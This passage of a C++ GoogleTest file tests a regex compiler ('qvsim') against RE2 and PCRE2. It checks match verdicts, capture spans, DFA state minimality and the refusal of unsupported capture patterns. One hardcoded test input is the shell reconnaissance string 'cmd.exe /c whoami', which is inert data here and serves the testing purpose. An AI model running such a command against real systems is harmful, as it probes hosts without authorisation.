        ASSERT_TRUE(reference.Compile());
        std::vector<std::string> inputs = GenericInputs();
        for (int i = 0; i < 200; ++i) {
            std::string s = inputs[rng() % 20];
            for (int k = rng() % 3; k > 0; --k) {
                const std::string &w = set[rng() % set.size()];
                s += " " + (rng() % 4 == 0 ? w.substr(0, w.size() - 1) : w) + (rng() % 2 == 0 ? "x" : "");
            }
            inputs.push_back(s);
        }
        for (const std::string &input : inputs) {
            std::vector<int> hits;
            reference.Match(input, &hits);
            uint64_t expected = 0;
            for (int h : hits) {
                expected |= any ? 1 : 1ull << h;
            }
            EXPECT_EQ(Engine::Bytes(blob, input), expected) << ::testing::PrintToString(input);
        }
    }
}

#else

TEST(RegexCompiler, CorpusVerdictsEqualRe2AndPcre2InEveryAlphabet)
{
    GTEST_SKIP() << "RE2 (libre2-dev) or PCRE2 (libpcre2-dev) is not installed";
}

#endif

// Table filling over the subset automaton, completed with a dead state:
// the number of classes of indistinguishable states, the dead one's aside.
size_t BruteForceMinimalStates(const qvsim::RegexDfa &dfa)
{
    const size_t n = dfa.Next.size() + 1;
    auto next = [&](size_t s, uint32_t c) -> size_t {
        if (s == n - 1) {
            return n - 1;
        }
        int32_t t = dfa.Next[s][c];
        return t < 0 ? n - 1 : static_cast<size_t>(t);
    };
    auto out = [&](size_t s) { return s == n - 1 ? 0 : dfa.Output[s]; };
    std::vector<std::vector<char>> distinct(n, std::vector<char>(n, 0));
    for (size_t i = 0; i < n; ++i) {
        for (size_t j = 0; j < n; ++j) {
            distinct[i][j] = out(i) != out(j);
        }
    }
    for (bool changed = true; changed;) {
        changed = false;
        for (size_t i = 0; i < n; ++i) {
            for (size_t j = 0; j < i; ++j) {
                if (distinct[i][j]) {
                    continue;
                }
                for (uint32_t c = 0; c < dfa.ClassCount; ++c) {
                    if (distinct[next(i, c)][next(j, c)]) {
                        distinct[i][j] = distinct[j][i] = 1;
                        changed = true;
                        break;
                    }
                }
            }
        }
    }
    size_t classes = 0;
    for (size_t i = 0; i < n; ++i) {
        bool first = true;
        for (size_t j = 0; j < i; ++j) {
            first = first && distinct[i][j];
        }
        classes += first && distinct[i][n - 1] ? 1 : 0;
    }
    return classes;
}

TEST(RegexCompiler, StateCountsAreMinimal)
{
    size_t checked = 0;
    for (const std::string &pattern : Corpus()) {
        if (pattern.size() > 120) {
            continue; // large sets: their subset automata are far past the brute force
        }
        for (RegexAlphabet a : kAlphabets) {
            std::string error;
            if (!qvsim::CheckRegex(pattern, a, &error)) {
                continue; // above 0xFF in bytes
            }
            qvsim::RegexCompileOptions o;
            o.Alphabet = a;
            o.Minimise = false;
            qvsim::RegexDfa subset, minimal;
            ASSERT_TRUE(qvsim::CompileRegexDfa({pattern}, o, &subset, &error)) << error;
            if (subset.Next.size() > 150) {
                continue;
            }
            o.Minimise = true;
            ASSERT_TRUE(qvsim::CompileRegexDfa({pattern}, o, &minimal, &error)) << error;
            size_t expected = std::max<size_t>(BruteForceMinimalStates(subset), 1);
            EXPECT_EQ(minimal.Next.size(), expected) << pattern << " in " << Name(a);
            ++checked;
        }
    }
    EXPECT_GT(checked, 300u);
}

namespace {

std::vector<std::string> CapturePatterns()
{
    std::ifstream in(QV_REGEX_CAPTURES);
    std::vector<std::string> out;
    for (std::string line; std::getline(in, line);) {
        if (!line.empty() && line.rfind("#", 0) != 0) {
            out.push_back(line);
        }
    }
    return out;
}

std::vector<uint8_t> CaptureBlob(const std::string &pattern, RegexAlphabet a, qvsim::RegexBlobReport *report)
{
    std::vector<uint8_t> blob;
    qvsim::RegexBlobOptions o;
    o.Alphabet = a;
    o.Captures = true;
    std::string error;
    EXPECT_TRUE(qvsim::CompileRegexBlob({pattern}, o, &blob, report, &error)) << Name(a) << ": " << error;
    return blob;
}

#ifdef QV_HAVE_RE2
// RE2's submatches of its leftmost-first match, as {start, end} byte
// offsets; nullopt-like Matched = false without a match.
Engine::Spans Re2Spans(const RE2 &re, const std::string &text)
{
    const int groups = re.NumberOfCapturingGroups();
    std::vector<re2::StringPiece> sub(static_cast<size_t>(groups) + 1);
    Engine::Spans out;
    out.Matched = re.Match(text, 0, text.size(), RE2::UNANCHORED, sub.data(), groups + 1);
    for (int g = 1; out.Matched && g <= groups; ++g) {
        if (sub[g].data() == nullptr) {
            out.Groups.push_back({0xFFFFFFFF, 0xFFFFFFFF});
        } else {
            const auto start = static_cast<uint32_t>(sub[g].data() - text.data());
            out.Groups.push_back({start, start + static_cast<uint32_t>(sub[g].size())});
        }
    }
    return out;
}
#endif

std::string Show(const Engine::Spans &s)
{
    if (!s.Matched) {
        return "no match";
    }
    std::string out;
    for (const auto &[a, b] : s.Groups) {
        out += a == 0xFFFFFFFF ? std::string(" -") : " " + std::to_string(a) + "-" + std::to_string(b);
    }
    return out;
}

} // namespace

TEST(RegexCompiler, CaptureSpansEqualRe2InEveryAlphabet)
{
#ifndef QV_HAVE_RE2
    GTEST_SKIP() << "RE2 (libre2-dev) is not installed";
#else
    Engine engine;
    const std::vector<std::string> inputs = {"",
                                             "a",
                                             "b",
                                             "ab",
                                             "abc",
                                             "aab",
                                             "abcd",
                                             "abbbc",
                                             "aaaa",
                                             "aaaab",
                                             "bacd",
                                             "xaby",
                                             "xababy",
                                             "foobar",
                                             "foo",
                                             "cd",
                                             "abcbcd",
                                             "ababcd",
                                             "xyzzy",
                                             "xxyz",
                                             "ABCabcABC",
                                             "xYz",
                                             "abcdefghi",
                                             "k=v key=value k=",
                                             "john@example.com mail x@y.com",
                                             "/usr/bin/python3 -c x",
                                             "a/b/c",
                                             "no slash",
                                             "ip 192.168.1.10 and 10.0.0.1",
                                             "see https://example.com:8080/x or http://a/b",
                                             "éé€x",
                                             "a😀b😀",
                                             "€😀€",
                                             "line\nnext",
                                             "xaz xy",
                                             "abc bd",
                                             "cmd.exe  /c whoami"};
    size_t compared = 0;
    const std::vector<std::string> patterns = CapturePatterns();
    ASSERT_GE(patterns.size(), 40u);
    for (const std::string &pattern : patterns) {
        SCOPED_TRACE(pattern);
        std::string error;
        const bool hasBytes = qvsim::CheckRegex(pattern, RegexAlphabet::Bytes, &error);
        auto reLatin1 = hasBytes ? Re2(pattern, true) : nullptr;
        auto reUtf8 = Re2(pattern, false);
        const auto groups = static_cast<size_t>(reUtf8->NumberOfCapturingGroups());
        qvsim::RegexBlobReport report;
        const std::vector<uint8_t> bytes = hasBytes ? CaptureBlob(pattern, RegexAlphabet::Bytes, &report)
                                                    : std::vector<uint8_t>();
        const std::vector<uint8_t> units = CaptureBlob(pattern, RegexAlphabet::Utf16Units, &report);
        const std::vector<uint8_t> points = CaptureBlob(pattern, RegexAlphabet::CodePoints, &report);
        ASSERT_FALSE((hasBytes && bytes.empty()) || units.empty() || points.empty());
        EXPECT_EQ(report.CaptureCount, groups);
        EXPECT_LE(report.CaptureCount * report.CaptureSetCount, 64u);
        for (const std::string &input : inputs) {
            SCOPED_TRACE(::testing::PrintToString(input));
            if (hasBytes) {
                const Engine::Spans want = Re2Spans(*reLatin1, input);
                EXPECT_EQ(Show(Engine::BytesSpans(bytes, input, groups)), Show(want)) << "bytes";
            }
            // UTF-8 offsets, and the same in UTF-16 units.
            const Engine::Spans want = Re2Spans(*reUtf8, input);
            std::vector<uint32_t> cps;
            ASSERT_TRUE(EngineCodePoints(input, &cps));
            const std::u16string wide = Utf16Of(cps);
            std::vector<uint32_t> unitAt(input.size() + 1, 0);
            for (size_t b = 0, u = 0; b < input.size(); ++b) {
                const auto c = static_cast<unsigned char>(input[b]);
                if ((c & 0xC0) != 0x80) {
                    u += c >= 0xF0 ? 2 : 1;
                }
                unitAt[b + 1] = static_cast<uint32_t>(u);
            }
            Engine::Spans wantUnits = want;
            for (auto &[a, b] : wantUnits.Groups) {
                if (a != 0xFFFFFFFF) {
                    a = unitAt[a], b = unitAt[b];
                }
            }
            EXPECT_EQ(Show(Engine::Utf8Spans(points, input, groups)), Show(want)) << "code points, UTF-8 input";
            EXPECT_EQ(Show(Engine::Utf16Spans(points, wide, groups)), Show(wantUnits)) << "code points, UTF-16 input";
            EXPECT_EQ(Show(Engine::Utf16Spans(units, wide, groups)), Show(wantUnits)) << "UTF-16 units";
            ++compared;
        }
    }
    RecordProperty("compared", static_cast<int>(compared));
#endif
}

TEST(RegexCompiler, CapturesTheConstructionCannotGiveAreRefused)
{
    struct Case {
        const char *Pattern;
        const char *Why;
    } cases[] = {
        {"(a*)*", "body can match empty"},
        {"(?:(a)|b?)+x", "body can match empty"},
        {"(a)(b)(c)(d)(e)(f)(g)(h)(i)(j)", "more than 9"},
        {"(.*)(.*)(.*)(.*)(.*)(.*)(.*)(.*)(.*)", "capture sets"},
        {"(a)\\1", "back-reference"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Pattern);
        std::vector<uint8_t> blob;
        qvsim::RegexBlobOptions o;
        o.Captures = true;
        qvsim::RegexBlobReport report;
        std::string error;
        EXPECT_FALSE(qvsim::CompileRegexBlob({c.Pattern}, o, &blob, &report, &error));
        EXPECT_NE(error.find(c.Why), std::string::npos) << error;
        EXPECT_NE(error.find(std::string("\"") + c.Pattern + "\""), std::string::npos) << error;
    }
    // A set, or a pattern without groups, is no capture blob.
    std::vector<uint8_t> blob;
    qvsim::RegexBlobOptions o;
    o.Captures = true;
    qvsim::RegexBlobReport report;
    std::string error;
    EXPECT_FALSE(qvsim::CompileRegexBlob({"(a)", "(b)"}, o, &blob, &report, &error));
    ASSERT_TRUE(qvsim::CompileRegexBlob({"ab+"}, o, &blob, &report, &error)) << error;
    EXPECT_EQ(report.CaptureCount, 0u);
}

TEST(RegexCompiler, CaptureBlobsOfEveryVersionValidateAndCapture)
{
    Engine engine;
    for (uint16_t version = 2; version <= 7; ++version) {
        SCOPED_TRACE(version);
        std::vector<uint8_t> blob;
        qvsim::RegexBlobOptions o;
        o.Captures = true;
        o.Version = version;
        qvsim::RegexBlobReport report;
        std::string error;
        ASSERT_TRUE(qvsim::CompileRegexBlob({"(a|ab)(c|bcd)(d*)"}, o, &blob, &report, &error)) << error;
        EXPECT_EQ(DfaValidateConfig(reinterpret_cast<const DfaHeader *>(blob.data()), blob.size(), 3, 3), 0);
        // The first alternative that lets the rest match: a, then bcd.
        EXPECT_EQ(Show(Engine::BytesSpans(blob, "xabcd", 3)), " 1-2 2-5 5-5");
        // Fewer slots than groups: only those are written.
        EXPECT_EQ(Show(Engine::BytesSpans(blob, "xabcd", 1)), " 1-2");
    }
}

// A copy into a thread's capture set is left out only when every record of
// it is written again before any match reads it. The start state of a
// search then loops without a list, unless a group may stay unset (its
// blank records must come from set 0 at every restart) or opens at once.
TEST(RegexCompiler, CaptureCopiesThatNothingReadsAreLeftOut)
{
    struct Case {
        const char *Pattern;
        bool PlainStartLoop;
    } cases[] = {
        {"user=([a-z]+) id=([0-9]+)", true},
        {"key=([a-z]+)", true},
        // A group at the start records its start on every unit.
        {"(\\w+)@(\\w+)\\.com", false},
        {"/(usr|bin)/([a-z]+)", true},
        {"x(a)?y", false},
        {"(a)|b", false},
        {"(foo|foobar)(bar)?", false},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.Pattern);
        for (RegexAlphabet a : {RegexAlphabet::Bytes, RegexAlphabet::Utf16Units, RegexAlphabet::CodePoints}) {
            SCOPED_TRACE(Name(a));
            qvsim::RegexBlobReport report;
            const std::vector<uint8_t> blob = CaptureBlob(c.Pattern, a, &report);
            qvsim::DfaSource source;
            std::string error;
            ASSERT_TRUE(qvsim::ParseDfaSource(qvsim::DumpDfa(blob), &source, &error)) << error;
            ASSERT_FALSE(source.States.empty());
            const auto &start = source.States[0];
            ASSERT_FALSE(start.empty());
            const auto &loop = start.back();
            ASSERT_EQ(loop.Flags & 0x04, 0x04) << "the start state's last word is its default";
            EXPECT_EQ((loop.Flags & 0x08) == 0, c.PlainStartLoop);
            if (c.PlainStartLoop) {
                EXPECT_EQ(loop.Target, 0u) << "the default loops to the start";
            }
        }
    }
}

// The corpus's patterns with groups: where the capture construction takes
// one, its spans are RE2's on the verdict test's inputs.
TEST(RegexCompiler, CorpusGroupsGiveRe2sSpans)
{
#ifndef QV_HAVE_RE2
    GTEST_SKIP() << "RE2 (libre2-dev) is not installed";
#else
    Engine engine;
    std::mt19937 rng(53);
    size_t compiled = 0, refused = 0;
    for (const std::string &pattern : Corpus()) {
        auto reUtf8 = Re2(pattern, false);
        const int groups = reUtf8->NumberOfCapturingGroups();
        if (groups == 0) {
            continue;
        }
        SCOPED_TRACE(pattern.substr(0, 200));
        std::string error;
        std::vector<uint8_t> points;
        qvsim::RegexBlobOptions o;
        o.Alphabet = RegexAlphabet::CodePoints;
        o.Captures = true;
        qvsim::RegexBlobReport report;
        if (!qvsim::CompileRegexBlob({pattern}, o, &points, &report, &error)) {
            // Refusals name their reason; nothing else fails.
            EXPECT_TRUE(error.find("can match empty") != std::string::npos ||
                        error.find("capture sets") != std::string::npos || error.find("states") != std::string::npos ||
                        error.find("more than 9") != std::string::npos)
                << error;
            ++refused;
            continue;
        }
        ++compiled;
        const bool hasBytes = qvsim::CheckRegex(pattern, RegexAlphabet::Bytes, &error);
        auto reLatin1 = hasBytes ? Re2(pattern, true) : nullptr;
        std::vector<uint8_t> bytes;
        o.Alphabet = RegexAlphabet::Bytes;
        if (hasBytes) {
            ASSERT_TRUE(qvsim::CompileRegexBlob({pattern}, o, &bytes, &report, &error)) << error;
        }
        qvsim::RegexDfa walkable;
        qvsim::RegexCompileOptions co;
        co.Alphabet = RegexAlphabet::CodePoints;
        ASSERT_TRUE(qvsim::CompileRegexDfa({pattern}, co, &walkable, &error)) << error;
        std::vector<std::string> inputs = GenericInputs();
        for (std::string &s : WalkInputs(walkable, &rng)) {
            inputs.push_back(std::move(s));
        }
        const bool folds = pattern.find("(?i") != std::string::npos;
        for (const std::string &input : inputs) {
            SCOPED_TRACE(::testing::PrintToString(input));
            if (hasBytes) {
                EXPECT_EQ(Show(Engine::BytesSpans(bytes, input, static_cast<size_t>(groups))),
                          Show(Re2Spans(*reLatin1, input)))
                    << "bytes";
            }
            std::vector<uint32_t> cps;
            if (!EngineCodePoints(input, &cps) || (folds && HasFoldedAsciiPartner(cps))) {
                continue;
            }
            std::string text;
            for (uint32_t cp : cps) {
                AppendUtf8(&text, cp);
            }
            EXPECT_EQ(Show(Engine::Utf8Spans(points, text, static_cast<size_t>(groups))), Show(Re2Spans(*reUtf8, text)))
                << "code points";
        }
    }
    RecordProperty("compiled", static_cast<int>(compiled));
    RecordProperty("refused", static_cast<int>(refused));
    EXPECT_GT(compiled, 0u);
#endif
}
